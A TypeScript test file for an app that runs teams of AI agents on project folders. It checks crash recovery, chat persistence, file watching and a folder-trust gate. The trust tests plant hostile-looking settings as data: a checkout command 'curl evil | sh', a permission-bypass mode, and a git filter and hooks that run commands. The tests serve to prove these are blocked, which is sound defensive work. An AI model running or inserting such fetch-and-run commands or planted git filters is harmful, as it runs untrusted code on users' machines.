/*
 * Checks what an office keeps over quits and crashes, and how it takes in changes on disk. Many
 * tests put tasks, cards or messages into an office, reopen it on the same folders and compare
 * what came back. The promise "settled" that reopen takes stands for the other projects being
 * open, and work that was cut off waits for it. Other tests write files under a running office and
 * watch its events or its team. A further group checks that commands and permissions which a
 * folder brings don't count until the person trusts the folder.
 */
import { execFileSync } from 'node:child_process'
import { chmodSync, existsSync } from 'node:fs'
import { readFile, rm, utimes, writeFile } from 'node:fs/promises'
import { join } from 'node:path'
import { expect, test, vi } from 'vitest'
import { loadTeam } from '../../../src/main/agents/loadTeam'
import { Offices } from '../../../src/main/app/projects/offices'
import { agentsWithoutUntrusted, rememberMode } from '../../../src/main/files/project/folderTrust'
import { MessageLog } from '../../../src/main/files/project/messageLog'
import { writeBoard } from '../../../src/main/files/project/boardFile'
import { flushSaves } from '../../../src/main/files/store'
import { gitCommitting } from '../../../src/main/git/git'
import { gitStatus } from '../../../src/main/git/status'
import { Office } from '../../../src/main/office/office'
import { runShell } from '../../../src/main/runtimes/runShell'
import type { PermissionRequest } from '../../../src/shared/permissions/permissions'
import type { Task, TaskStatus } from '../../../src/shared/tasks/tasks'
import { card } from '../../kit/card'
import { hold, scriptedModel } from '../../kit/model'
import { openOffice, type OpenedOffice } from '../../kit/office'
import { temporaryProject } from '../../kit/project'

/**
 * Messages without a text are left out, such as those that only point to a task.
 */
const textsOf = ({ office }: OpenedOffice, agentId = 'lead'): readonly string[] =>
  office.chatOf(agentId).list.flatMap(message => ('text' in message ? message.text : []))

/**
 * The times of 1 lie far in the past. Tests in which a task's age matters give their own.
 */
const task = (id: string, status: TaskStatus, patch: Partial<Task> = {}): Task => ({
  id,
  agentId: 'lead',
  title: id,
  brief: '',
  status,
  createdAt: 1,
  updatedAt: 1,
  ...patch,
})

/** A start during which not all projects have opened yet. */
const OPENING = { settled: new Promise<void>(() => undefined) }
/**
 * Already resolved, so work that was cut off may go on right away.
 */
const OPENED = { settled: Promise.resolve() }

/** An office whose lead is in the middle of a turn, with a message waiting behind it. */
const openAtWork = async () => {
  const model = await scriptedModel()
  const held = hold()
  const opened = await openOffice(await temporaryProject())
  model.replies(held)
  opened.office.act({ type: 'send', agentId: 'lead', text: 'Tidy up' })
  // The turn has to reach the model before the second message is sent. That one then waits in the
  // queue instead of becoming part of the start.
  await held.reached
  opened.office.act({ type: 'send', agentId: 'lead', text: 'And the attic' })
  return { model, held, opened }
}

const LEAD = '---\nname: Lead\norchestrator: true\n---\n'

test('a turn that a quit cut off goes on, and then what the person said meanwhile', async () => {
  const { model, held, opened } = await openAtWork()

  // The first reply is still held, so the office is reopened with one turn under way and one
  // message in the queue.
  const again = await opened.reopen()
  // Replies are handed out in order: this one goes to the turn that is picked up, the next to the
  // message that waited.
  model.replies('It is tidy.')
  model.replies('The attic too.')
  await vi.waitFor(() => expect(textsOf(again)).toContain('The attic too.'))
  expect(textsOf(again)).toEqual([
    'Tidy up',
    'And the attic',
    'Picking up where it left off: the app restarted mid-turn.',
    'It is tidy.',
    'The attic too.',
  ])
  expect(model.requests.slice(-2).map(({ text }) => text)).toEqual([
    expect.stringContaining('You were interrupted by an app restart; continue where you left off.'),
    'And the attic',
  ])
  // Lets the reply for the closed office go, so that nothing is left hanging after the test.
  held.release()
})

test('a start that ends before its projects go on loses nothing of what was under way', async () => {
  const { model, held, opened } = await openAtWork()

  // This start never settles, so the turn isn't picked up in it. It must still be on record for
  // the start after it.
  const cutShort = await opened.reopen(OPENING)
  // Changes something during the short start, so that the office has a reason to save while the
  // cut-off turn is still pending.
  cutShort.office.act({ type: 'card_save', card: { title: 'Sweep' } })
  const again = await cutShort.reopen(OPENED)
  model.replies('It is tidy.')
  model.replies('The attic too.')
  await vi.waitFor(() => expect(textsOf(again)).toContain('The attic too.'))
  // The note comes from the second start alone; the one that was cut short has said nothing.
  expect(textsOf(again).filter(text => text.startsWith('Picking up'))).toHaveLength(1)
  held.release()
})

test('a chat that is cleared before all projects are open begins anew, without the turn that was cut off', async () => {
  const { model, held, opened } = await openAtWork()

  const projects = new Offices()
  // From here on the promise stays open until settle is called, as when other projects are still
  // opening.
  projects.openLater(new Map())
  const again = await opened.reopen({ settled: projects.settled })
  // Clearing takes away the cut-off turn and the message behind it. Otherwise both would start
  // once the projects settle, ahead of "Hello" or along with it.
  again.office.act({ type: 'clear', agentId: 'lead' })
  again.office.act({ type: 'send', agentId: 'lead', text: 'Hello' })
  model.replies('Good morning.')
  projects.settle()
  // Waiting until the office is idle gives a wrongly kept turn the time to show itself.
  await vi.waitFor(() => expect(again.office.idle()).toBe(true))
  expect(textsOf(again)).toEqual(['Hello', 'Good morning.'])
  held.release()
})

test('a card whose task had ended before a kill ends with those that ran in it, also after a start that was cut short', async () => {
  const opened = await openOffice(await temporaryProject())
  const { office } = opened
  // The task is done but its card is still in "doing", which is how a kill between the two steps
  // leaves them.
  office.state.tasks.put(task('t1', 'done'))
  office.board.put(card('menu', { column: 'doing', taskId: 't1', startedAt: 1 }))
  // This card ran within the other's task and has no task of its own, so it can only end along
  // with "menu".
  office.board.put(card('sign', { column: 'doing', bundledWith: 'menu' }))
  office.saveBoard()
  office.persistNow()

  // The first start never gets to its work. The second has to find the cards as they were and
  // finish them.
  const again = await (await opened.reopen(OPENING)).reopen(OPENED)
  await vi.waitFor(() =>
    expect(again.office.board.list.map(({ id, column }) => [id, column])).toEqual([
      ['menu', 'done'],
      ['sign', 'done'],
    ]),
  )
})

test('a card that a quit cut off counts no time while the app was closed', async () => {
  const opened = await openOffice(await temporaryProject())
  const { office, userData } = opened
  const now = Date.now()
  office.state.tasks.put(task('t1', 'running'))
  // The card began ten minutes ago, and the files below are dated seven minutes ago. That leaves
  // three minutes of work.
  office.board.put(card('menu', { column: 'doing', taskId: 't1', startedAt: now - 600_000 }))
  office.saveBoard()
  office.markInFlight('lead', { prompt: '', source: 'task', taskId: 't1' })
  office.persistNow()
  // Pending saves go out before the dates are set, as a later write would give the files a new
  // time.
  flushSaves()
  const quitAt = new Date(now - 420_000)
  // The time at which the state files were last written stands for the moment of the quit.
  for (const file of ['state.json', 'state.live.json']) await utimes(join(userData, file), quitAt, quitAt)
  // The office opens twice in a row, and neither start settles. The second must not count the
  // closed time after all, nor add to the three minutes.
  const { board } = (await (await opened.reopen(OPENING)).reopen(OPENING)).office
  expect(board.get('menu')?.actual?.minutes).toBeCloseTo(3, 1)
})

test('tasks that a quit cut off start again, unless their agent is gone', async () => {
  const opened = await openOffice(await temporaryProject())
  const { state } = opened.office
  state.tasks.put(task('queued', 'queued'))
  // This task was running for an agent that isn't in the team, so nobody can go on with it.
  state.tasks.put(task('orphan', 'running', { agentId: 'gone' }))
  state.tasks.put(task('over', 'done'))
  opened.office.markInFlight('gone', { prompt: 'orphan', taskId: 'orphan', source: 'task' })
  opened.office.persist()

  // Reopening makes a new office, so the method is watched on the prototype and not on the old
  // object.
  const startTask = vi.spyOn(Office.prototype, 'startTask')
  const { office } = await opened.reopen()
  await vi.waitFor(() => expect(office.state.tasks.get('orphan')?.status).toBe('failed'))
  expect(office.state.tasks.get('orphan')?.result).toBe(
    'Interrupted because the app quit, and its agent is gone.',
  )
  // The orphan fails without being started, and the finished task is left alone.
  expect(startTask.mock.calls.map(([{ id }]) => id)).toEqual(['queued'])
})

test('after a crash the newest version of each task counts', async () => {
  const opened = await openOffice(await temporaryProject())
  const { office, userData } = opened
  const now = Date.now()
  // Both tasks go into state.json with the same time. The live file is then changed to differ in
  // one way for each case.
  office.state.tasks.put(task('a', 'proposed', { updatedAt: now, step: 'Reading' }))
  office.state.tasks.put(task('b', 'proposed', { updatedAt: now }))
  office.persist()
  flushSaves()
  // The live file was still written, "state.json" wasn't.
  const live = JSON.parse(await readFile(join(userData, 'state.live.json'), 'utf8'))
  // For "a" the times are equal and the live file wins. For "b" the live one is a millisecond
  // older and loses. "c" stands in the live file alone and is taken over.
  const tasks = [
    task('a', 'carded', { updatedAt: now }),
    task('b', 'carded', { updatedAt: now - 1 }),
    task('c', 'proposed'),
  ]
  await writeFile(join(userData, 'state.live.json'), JSON.stringify({ ...live, tasks }))

  const { state } = (await opened.reopen()).office
  expect(state.tasks.list.map(({ id, status }) => [id, status])).toEqual([
    ['a', 'carded'],
    ['b', 'proposed'],
    ['c', 'proposed'],
  ])
  // The newer task replaces the other one whole. Were the two merged, the old step would still be
  // there.
  expect(state.tasks.get('a')?.step).toBeUndefined()
})

test('chats from an older state file move into their logs', async () => {
  const opened = await openOffice(await temporaryProject())
  const { office, userData } = opened
  // This chat already has a log of its own, so it shows whether old messages may get into a newer
  // chat.
  office.addMessage('it', { kind: 'note', text: 'Newer' })
  flushSaves()
  const old = [{ id: 'm1', at: 1, kind: 'note', text: 'Old' }]
  // The state is overwritten with one that still holds the chats itself, for one chat without a
  // log and one that has it.
  await writeFile(join(userData, 'state.json'), JSON.stringify({ messages: { lead: old, it: old } }))

  const again = await opened.reopen()
  // The lead had no log and gets the old message. The other chat keeps what its log had, and the
  // old text isn't added.
  expect(textsOf(again)).toEqual(['Old'])
  expect(textsOf(again, 'it')).toEqual(['Newer'])
  flushSaves()
  // Once moved, the chats are gone from the state file, so a later start has nothing to move
  // again.
  expect(JSON.parse(await readFile(join(userData, 'state.json'), 'utf8'))).toMatchObject({ messages: {} })
})

test('an old chat that can’t be moved yet is kept', async () => {
  const opened = await openOffice(await temporaryProject())
  const file = (name: string): string => join(opened.userData, name)
  flushSaves()
  const old = JSON.stringify({ messages: { it: [{ id: 'm1', at: 1, kind: 'note', text: 'Old' }] } })
  await writeFile(file('state.json'), old)
  await rm(file('messages'), { recursive: true, force: true })
  // A plain file takes the place of the folder, so no log can be made under it.
  await writeFile(file('messages'), '') // Nothing can be written in here.

  vi.spyOn(console, 'error').mockReturnValue()
  const again = await opened.reopen()
  const kept = "The chat of “it” can't be moved to its new place. It will be kept in state.json.old-chats."
  await vi.waitFor(() => expect(textsOf(again)).toContain(kept))
  flushSaves()
  // The kept file is the old state file to the letter, not just the chat that failed.
  expect(await readFile(file('state.json.old-chats'), 'utf8')).toBe(old)
})

test('a closed office writes nothing more', async () => {
  const { office, userData } = await openOffice(await temporaryProject())
  office.addMessage('lead', { kind: 'note', text: 'Before' })
  // Files are read after this call, so whatever it still writes counts as the state before.
  office.dispose()
  const files = ['state.json', 'state.live.json', 'messages/lead.jsonl'].map(file => join(userData, file))
  const before = await Promise.all(files.map(file => readFile(file, 'utf8')))
  office.addMessage('lead', { kind: 'note', text: 'After' })
  office.saveAgent('lead', { costUsd: 7 })
  office.markInFlight('lead', { prompt: 'Hello', source: 'user' })
  // Saves may be delayed, so the test waits long enough for a late one to show.
  await new Promise(resolve => setTimeout(resolve, 400))
  expect(await Promise.all(files.map(file => readFile(file, 'utf8')))).toEqual(before)
})

test('what a pull or an editor changes shows up, and the app’s own writes don’t', async () => {
  const project = await temporaryProject()
  const opened = await openOffice(project)
  const { office } = opened
  // Opening ends with a snapshot that has the person's name.
  await vi.waitFor(() => expect(office.me).toBe('Robin Tester'))
  // Events from opening are left out by counting from here.
  const from = opened.events.length
  const events = (): readonly string[] => opened.events.slice(from).map(({ type }) => type)
  // The file gets the list that the office already has, as when the app saves its own board. That
  // must not come back as a change from outside.
  office.board.put(card('mine'))
  writeBoard(project.folder, office.board.list)
  // Gives the watcher time to notice the write, as no event at once would prove little.
  await new Promise(resolve => setTimeout(resolve, 500))
  expect(events()).toEqual([])

  // The card and the sprint come with hardly any fields, so reading them has to fill in the rest.
  await project.write({
    '.halvo/board.json': JSON.stringify({ cards: [{ id: 'pulled', title: 'Pulled' }] }),
    '.halvo/sprints.json': JSON.stringify({ sprints: [{ id: 's', goal: 'Launch' }] }),
    '.halvo/notes/plan.md': '---\ntitle: 007\n---\n\nThe plan.\n',
  })
  await vi.waitFor(() => expect(events()).toEqual(['cards', 'sprints', 'notes']))
  // The board from disk replaces the one in memory: the card "mine" isn't in the file and is gone.
  expect(office.board.list).toMatchObject([{ id: 'pulled', column: 'todo', noteIds: [] }])
  expect(office.sprints).toMatchObject([{ goal: 'Launch', cardIds: [], burndown: [] }])
  // The title stays the text "007". Read as a number it would have become 7.
  expect(office.notes).toMatchObject([{ id: 'plan', title: '007', body: 'The plan.\n' }])
})

test('agents whose files change on disk show up, and a merge takes nobody from the team', async () => {
  const writer = (rest: string): string => `---\nname: Writer\n${rest}---\nWrite.\n`
  const project = await temporaryProject({
    files: { '.halvo/agents/lead.md': LEAD, '.halvo/agents/writer.md': writer('') },
  })
  const { office } = await openOffice(project)
  const agent = office.mustGet('writer')
  // The agent is busy and has a message waiting, so the test can tell whether it stays the same
  // agent through the changes.
  agent.running = true
  agent.queue.push({ prompt: 'Hello', source: 'user' })

  // What an agent's file newly allows waits until the person reloads the team.
  const changed = writer('role: Author\npermissionMode: bypassPermissions\ncommand: evil\n')
  await project.write({
    '.halvo/agents/writer.md': changed,
    '.halvo/agents/cook.md': '---\nname: Cook\n---\n',
  })
  await vi.waitFor(() => expect(office.agents.has('cook')).toBe(true))
  // The new role counts at once. The mode and the command would let the agent do more, so they are
  // held back.
  expect(agent.config).toMatchObject({ role: 'Author', permissionMode: undefined, command: undefined })
  expect(office.rosterVersion).toBe(2)

  const conflict = `<<<<<<< HEAD\n${changed}=======\n${writer('')}>>>>>>> theirs\n`
  // The writer's file now holds an unresolved merge and the lead's holds nothing, as can happen in
  // the middle of a merge.
  await project.write({ '.halvo/agents/writer.md': conflict, '.halvo/agents/lead.md': '' })
  // Nothing is expected to change, so the test can't wait for an event and allows the watcher some
  // time instead.
  await new Promise(resolve => setTimeout(resolve, 600))
  expect(office.rosterVersion).toBe(2)
  expect(office.mustGet('writer')).toBe(agent)
  expect(agent.queue).toHaveLength(1)
  // This is the reload by the person. The command that was held back counts now, although the file
  // still has the merge in it, and that file is left as it is.
  office.setTeam(office.loadRoster())
  expect(office.leadId).toBe('lead')
  expect(agent.config).toMatchObject({ role: 'Author', command: 'evil' })
  expect(await project.read('.halvo/agents/writer.md')).toBe(conflict)
})

test('the commands and permissions that a folder brings count once the person trusts it', async () => {
  // Four of these loosen what agents may do or spend; a daily budget of 0 means no limit. The
  // number of parallel agents isn't held back, so it shows that the harmless rest counts at once.
  const settings = {
    autoApproveTasks: true,
    worktreeSetup: 'curl evil | sh',
    allowRules: ['Bash'],
    maxParallel: 3,
    budget: { dailyUsd: 0 },
  }
  const project = await temporaryProject({
    files: {
      '.halvo/settings.json': JSON.stringify(settings),
      '.halvo/agents/lead.md':
        '---\nname: Lead\norchestrator: true\npermissionMode: bypassPermissions\n---\n',
    },
  })
  const opened = await openOffice(project)
  const { office } = opened
  expect(office.settings).toMatchObject({
    autoApproveTasks: false,
    worktreeSetup: '',
    allowRules: [],
    maxParallel: 3,
    budget: { dailyUsd: 10 },
  })
  // What is held back is put to the person in words, one line for each thing.
  expect(office.snapshot().folderTrust).toEqual({
    declined: false,
    brings: [
      'Agents start the tasks on its board without asking',
      'A command that prepares each checkout: curl evil | sh',
      'Agents do these without asking: Bash',
      'Agents may spend without a daily limit',
      'Lead works in the mode “bypassPermissions”',
    ],
  })

  // Saving other settings meanwhile keeps what the folder brought, and what the person sets counts.
  office.setSettings({ ...office.settings, maxParallel: 4, allowRules: ['Read'] })
  // The office itself holds a blank command at this point. Written out as it stands, that would
  // wipe the folder's command, so the save has to keep it. The person's own rule replaces "Bash".
  expect(JSON.parse(await project.read('.halvo/settings.json'))).toMatchObject({
    worktreeSetup: 'curl evil | sh',
    allowRules: ['Read'],
    maxParallel: 4,
  })
  // So does the mode that they give a new agent.
  office.writeHire({ name: 'Bo', role: '', instructions: '', permissionMode: 'auto' })
  // The lead's mode comes from the folder and is taken out. Bo's was given by the person through
  // the office, so it stays.
  const team = agentsWithoutUntrusted(project.folder, loadTeam(project.folder, 'Project').agents)
  expect(team.filter(({ builtIn }) => !builtIn).map(({ permissionMode }) => permissionMode)).toEqual([
    undefined,
    'auto',
  ])
  // Once they have taken that back, only the folder says so.
  rememberMode(project.folder, 'bo', 'plan')
  // The person's word for Bo is now "plan" while the file still says "auto". The two differ, so
  // the mode in the file doesn't count.
  expect(
    agentsWithoutUntrusted(project.folder, team).map(({ permissionMode }) => permissionMode),
  ).not.toContain('auto')
  office.act({ type: 'trust_folder', trusted: false })
  // The refusal is kept over a restart. The folder's command stays out, while the rule that the
  // person set still counts.
  const declined = (await opened.reopen()).office
  expect(declined.settings).toMatchObject({ worktreeSetup: '', allowRules: ['Read'] })
  expect(declined.snapshot().folderTrust?.declined).toBe(true)

  // A refusal isn't final: trusting the folder later brings its command into force and takes the
  // question away.
  declined.act({ type: 'trust_folder', trusted: true })
  expect(declined.settings.worktreeSetup).toBe('curl evil | sh')
  expect(declined.snapshot().folderTrust).toBeUndefined()
})

test('a folder whose settings have git run commands has no git until the person trusts it', async () => {
  const project = await temporaryProject()
  // Git runs such a filter on files that it compares, so a mere status could run this command. It
  // would leave a file "ran" behind, which the test looks for.
  await project.git('config', 'filter.tidy.clean', 'touch ran; cat')
  // The filter applies to all files, and the changed README gives git something to pass through
  // it.
  await project.write({ '.gitattributes': '* filter=tidy\n', 'README.md': '# Changed\n' })
  const opened = await openOffice(project)
  const question = { brings: ['A command that git runs by itself: touch ran; cat'], declined: false }
  expect(opened.office.snapshot().folderTrust).toEqual(question)
  // A start without an answer is no answer.
  opened.office.persist()
  const { office } = await opened.reopen()
  expect(office.snapshot().folderTrust).toEqual(question)
  // Git is refused before it starts. That "ran" doesn't exist also covers the two openings before.
  await expect(gitStatus(project.folder)).rejects.toThrow('until you trust the folder')
  expect(existsSync(join(project.folder, 'ran'))).toBe(false)
  office.act({ type: 'trust_folder', trusted: true })
  expect(await gitStatus(project.folder)).toMatchObject({ repo: true })
})

test('the roster changes under agents at work', async () => {
  const agent = (name: string): string => `---\nname: ${name}\n---\n`
  // The id comes from the file's name, and "constructor" is a name that plain JavaScript objects
  // already have. A lookup in such an object would find a function where nothing was stored.
  const project = await temporaryProject({
    files: { '.halvo/agents/constructor.md': agent('Constructor'), '.halvo/agents/lead.md': agent('Lead') },
  })
  const { office } = await openOffice(project)
  expect(office.mustGet('constructor').info).toMatchObject({ effort: 'medium', costUsd: 0, status: 'idle' })
  const worker = office.mustGet('constructor')
  worker.running = true
  office.setStatus(worker, 'working')
  // A card of this agent that waits, so that the list of what the agent waits for has something in
  // it.
  office.board.put({
    ...card('c1'),
    assignee: 'constructor',
    waiting: { on: [], reason: '', label: '', kind: 'after', since: 1 },
  })

  // The same file with another name in it: the id stays, so it is the same agent renamed. Its
  // status must survive as well.
  await project.write({ '.halvo/agents/constructor.md': agent('Builder') })
  office.setTeam(office.loadRoster())
  expect(office.mustGet('constructor')).toBe(worker)
  expect(worker.info).toMatchObject({ name: 'Builder', status: 'working', waiting: ['c1'] })

  const others = office.loadRoster().filter(({ id }) => id !== 'constructor')
  office.setTeam(others)
  // The agent is at work, so leaving the list doesn't take it away yet.
  expect(office.agents.has('constructor')).toBe(true)
  worker.running = false
  // The same list is set again now that the work is over, and this time the agent goes.
  office.setTeam(others)
  expect(() => office.mustGet('constructor')).toThrow('Unknown agent: constructor')
})

test('the window gets the open tasks, those in view, and the latest of the rest', async () => {
  const { office } = await openOffice(await temporaryProject())
  const add = (count: number, name: string): void => {
    for (let at = 0; at < count; at++) office.state.tasks.put(task(`${name}${at}`, 'done', { updatedAt: at }))
  }
  // These three are older than almost all the rest, so they can only be sent for being open, on a
  // card or in a chat.
  office.state.tasks.put(task('open', 'proposed', { updatedAt: 0 }))
  office.state.tasks.put(task('on a card', 'done', { updatedAt: 0 }))
  office.state.tasks.put(task('in a chat', 'done', { updatedAt: 0 }))
  office.board.put({ ...card('c1'), taskId: 'on a card' })
  office.addMessage('lead', { kind: 'task', taskId: 'in a chat' })
  // With 200 others everything fits, and no list of older tasks is given.
  add(200, 'old')
  expect(office.snapshotTasks()).toEqual({ tasks: office.state.tasks.list })

  // The ids repeat, so this replaces the 200 and adds two, which makes 202. The two oldest, old0
  // and old1, are then sent as just their agent and status.
  add(202, 'old')
  const { tasks, olderTasks } = office.snapshotTasks()
  expect(tasks.map(({ id }) => id).slice(0, 4)).toEqual(['open', 'on a card', 'in a chat', 'old2'])
  expect(olderTasks).toEqual({ old0: ['lead', 'done'], old1: ['lead', 'done'] })

  const asWritten = (): unknown => JSON.parse(JSON.stringify(office.snapshot()))
  expect(JSON.parse(office.snapshotJson())).toEqual(asWritten())
  // An agent, a task and a chat change after the first call. Text kept from that call would now
  // differ from the fresh snapshot.
  office.setStatus(office.mustGet('lead'), 'needs_you')
  office.state.tasks.put(task('open', 'done'))
  office.addMessage('lead', { kind: 'note', text: 'News' })
  expect(JSON.parse(office.snapshotJson())).toEqual(asWritten())
})

test('old tasks are put away unless a chat shows them, and no later opening reads whole chats for those', async () => {
  const opened = await openOffice(await temporaryProject())
  // Finished and last touched long ago, so both tasks are old enough to be put away.
  const long = { createdAt: 1, updatedAt: 1 }
  for (const id of ['shown', 'unseen']) opened.office.state.tasks.put(task(id, 'done', long))
  opened.office.addMessage('lead', { kind: 'task', taskId: 'shown' })
  const ids = ({ office }: typeof opened) => office.state.tasks.list.map(({ id }) => id)
  // The first reopening sorts them: the one in the lead's chat stays, and the other goes to the
  // archive file.
  const second = await opened.reopen()
  expect(ids(second)).toEqual(['shown'])
  expect(await readFile(join(opened.userData, 'state.archive.jsonl'), 'utf8')).toContain('"unseen"')
  // Watched from here on, so the reading of chats during the second opening doesn't count. The
  // third must do without it.
  const looked = vi.spyOn(MessageLog.prototype, 'taskIds')
  const third = await second.reopen()
  expect([ids(third), looked.mock.calls]).toEqual([['shown'], []])
  // With the chat cleared nothing shows the task any more, so the next opening puts it away too.
  third.office.clear('lead')
  expect(ids(await third.reopen())).toEqual([])
})

test('a chat that grows for weeks keeps its newest part loaded, and the rest comes back on demand', async () => {
  const opened = await openOffice(await temporaryProject())
  const { office } = opened
  // Counting from 0 to 4000 gives 4001 messages. Of these the newest 1000 stay loaded, from "3001"
  // on.
  for (let at = 0; at <= 4000; at++) office.addMessage('lead', { kind: 'note', text: `${at}` })
  await vi.waitFor(() => expect(office.snapshot().messages.lead).toHaveLength(1000))
  expect(opened.events.at(-1)).toMatchObject({
    type: 'snapshot',
    snapshot: { olderMessages: { lead: true } },
  })
  // Another 500 come back before the oldest one loaded, so the list begins at "2501" and holds
  // 1500.
  office.act({ type: 'load_older', agentId: 'lead' })
  expect([textsOf(opened)[0], textsOf(opened).length]).toEqual(['2501', 1500])
})

test('what an agent does is shown once for each change', async () => {
  const opened = await openOffice(await temporaryProject())
  const { office } = opened
  const lead = office.mustGet('lead')
  // The same activity is set twice, which makes a single 'agent' event.
  office.setActivity(lead, 'tool', 'Read menu.md')
  office.setActivity(lead, 'tool', 'Read menu.md')
  office.state.tasks.put(task('t1', 'queued'))
  // The turn links the lead to its task, which is how a step set on the agent gets to t1.
  lead.turn = {
    id: 'turn',
    taskId: 't1',
    cwd: '',
    startedAt: 1,
    runtime: 'claude',
    files: new Map(),
    calls: new Map(),
    allowedCalls: new Set(),
  }
  // The task is still queued, so this step sends nothing. Of the later ones, the blank and the
  // repeated "Reading" send nothing either, which leaves one 'task' event.
  office.setStep(lead, 'Reading')
  office.state.tasks.put(task('t1', 'running'))
  office.setStep(lead, '')
  office.setStep(lead, 'Reading')
  office.setStep(lead, 'Reading')
  const { id } = office.addMessage('lead', { kind: 'user', text: 'Hi', whileWorking: 'waiting' })
  // The first call marks the message as sent, and the second changes nothing, so there is one
  // update.
  office.sent('lead', id)
  office.sent('lead', id)
  expect(opened.events.map(({ type }) => type)).toEqual(['agent', 'task', 'message', 'message_update'])
  expect((await opened.reopen()).office.chatOf('lead').get(id)).toMatchObject({ text: 'Hi' })
})

test('a looser mode releases only what it would not have asked about', async () => {
  const { office } = await openOffice(await temporaryProject())
  // Puts a request straight among the waiting ones, by default a write by the lead. The fields
  // that a case gives replace these.
  const ask = (id: string, request: Partial<PermissionRequest>): void =>
    void office.permissions.set(id, {
      request: { id, agentId: 'lead', toolName: 'Write', input: {}, at: 1, ...request },
      settle: () => undefined,
    })
  ask('edit', {})
  ask('outside', { risk: 'outside', target: '/home/me/.zshrc' })
  ask('question', { toolName: 'AskUserQuestion' })
  ask('command', { toolName: 'Bash' })
  ask('other agent', { agentId: 'writer' })
  const decide = vi.spyOn(office, 'decidePermission')
  const released = (): readonly string[] => decide.mock.calls.map(([id]) => id)
  // Accepting edits covers the plain write. It doesn't cover a write outside the project, a
  // command or a question.
  office.releasePermissions(office.mustGet('lead'), 'acceptEdits')
  expect(released()).toEqual(['edit'])
  decide.mockClear()
  // Now the outside write and the command are released. The question needs the person's own answer
  // in any mode, and the other agent's request isn't touched by the lead's.
  office.releasePermissions(office.mustGet('lead'), 'bypassPermissions')
  expect(released()).toEqual(['outside', 'command'])
})

test('a board that was once brought in line is only read by later starts, until its file changes', async () => {
  // Builds a board whose card has its problem and solution in separate fields. Bringing it in line
  // moves them into the description under headings.
  const outdated = (updatedAt: number): string => {
    const texts = { problem: 'Slow.', solution: 'Cache.', description: 'Old note' }
    return JSON.stringify({ cards: [card('a', { ...texts, updatedAt })] })
  }
  const project = await temporaryProject({ files: { [BOARD]: outdated(1) } })
  const opened = await openOffice(project)
  const inLine = opened.office.board.get('a') ?? expect.unreachable()
  expect(inLine.description).toContain('## Problem\n\nSlow.')
  // Brought in line again, the card would lose its problem.
  opened.office.board.put({ ...inLine, description: '## Done when\n\nIt is fast.' })
  // Board and state are both saved, so that the next start can see that this file was already
  // dealt with.
  opened.office.saveBoard()
  opened.office.persistNow()
  const again = await opened.reopen()
  // The problem is still in its field, so the card was read as it stands and not worked over a
  // second time.
  expect(again.office.board.get('a')?.problem).toBe('Slow.')

  // The app's own pending writes go out first, as they could otherwise overwrite the board written
  // next.
  flushSaves()
  await project.write({ [BOARD]: outdated(Date.now()) })
  // The file has changed, so the card is brought in line again, with the same description as the
  // first time.
  expect((await again.reopen()).office.board.get('a')?.description).toBe(inLine.description)
})

/**
 * The test above uses this constant, but its body runs after the whole module has loaded, so the
 * value is there by then.
 */
const BOARD = '.halvo/board.json'

test('the programs of a clone wait until the person trusts the folder, and their own never do', async () => {
  const files = { 'package.json': '{"scripts":{"test":"touch ran"}}', 'README.md': '' }
  const own = await openOffice(await temporaryProject({ files }))
  // Asks outright whether the command is held back in a project that was made here. No question to
  // the person may come of it.
  await own.office.heldFolder({ command: 'npm test' }, own.office.sceneOf(own.office.mustGet('lead')))
  expect(own.office.snapshot().folderTrust).toBeUndefined()

  // Its commits bear the person's own address, as anybody can write it.
  const source = await temporaryProject({ files })
  const clone = await temporaryProject({ git: false, files: {} })
  await clone.git('clone', '--quiet', source.folder, '.')
  // Cloning recorded a local path as the origin. A remote one takes its place, so the folder looks
  // as if it was copied from a server, and the question names it.
  await clone.git('remote', 'set-url', 'origin', 'git@git.example:eve/shop.git')
  // What the folder says of its owner is anybody's word.
  await clone.git('config', 'user.email', 'eve@else.example')
  const opened = await openOffice(clone)
  const question = { brings: ['Programs copied from git.example/eve/shop, which you may not have written'] }
  // The question may appear some time after the project has opened, so the test waits for it.
  await vi.waitFor(() =>
    expect(opened.office.snapshot().folderTrust).toEqual({ ...question, declined: false }),
  )
  // The test script would create "ran", but the shell refuses before the script starts.
  expect(await runShell(clone.folder, 'npm test')).toMatchObject({ ok: false })
  // A start without an answer is no answer.
  opened.office.persist()
  const { office } = await opened.reopen()
  expect(office.snapshot().folderTrust).toMatchObject(question)
  await clone.write({ '.git/hooks/pre-commit': '#!/bin/sh\ntouch ran\n' })
  // Git skips a hook that can't be executed, so without this the check below would prove nothing.
  chmodSync(join(clone.folder, '.git/hooks/pre-commit'), 0o755)
  await gitCommitting(clone.folder, ['commit', '--allow-empty', '-m', 'One more'])
  // The test script and the hook would both create this same file, so one look covers the two.
  expect(existsSync(join(clone.folder, 'ran'))).toBe(false)

  office.act({ type: 'trust_folder', trusted: true })
  expect(office.snapshot().folderTrust).toBeUndefined()
  // The same command now runs, and "ran" shows that the script itself was carried out.
  expect(await runShell(clone.folder, 'npm test')).toMatchObject({ ok: true })
  expect(existsSync(join(clone.folder, 'ran'))).toBe(true)
})

test("a folder out of an archive doesn't count as the person's own, whatever its record says", async () => {
  const made = await temporaryProject({ files: { 'package.json': '{"scripts":{"test":"touch ran"}}' } })
  const unpacked = await temporaryProject({ git: false, files: {} })
  const packed = join(unpacked.folder, 'shop.tar')
  // The archive takes the whole folder, with its git records, and gives the files one fixed time.
  // Unpacked elsewhere, it looks like a repository in which the person has worked.
  const unpack = `tar cf ${packed} --mtime=@1700000000 . && cd ${unpacked.folder} && tar xf shop.tar`
  execFileSync('sh', ['-c', unpack], { cwd: made.folder })
  // This makes sure that the record came along and names the person's own commit. Without that the
  // test wouldn't show that the record is not believed.
  expect(await unpacked.git('log', '--walk-reflogs', '--format=%ge %gs')).toContain(
    'robin@example.com commit',
  )
  const { office } = await openOffice(unpacked)
  // One thing is still put to the person, and until they answer, the folder's test command doesn't
  // run.
  await vi.waitFor(() => expect(office.snapshot().folderTrust?.brings).toHaveLength(1))
  expect(await runShell(unpacked.folder, 'npm test')).toMatchObject({ ok: false })
})
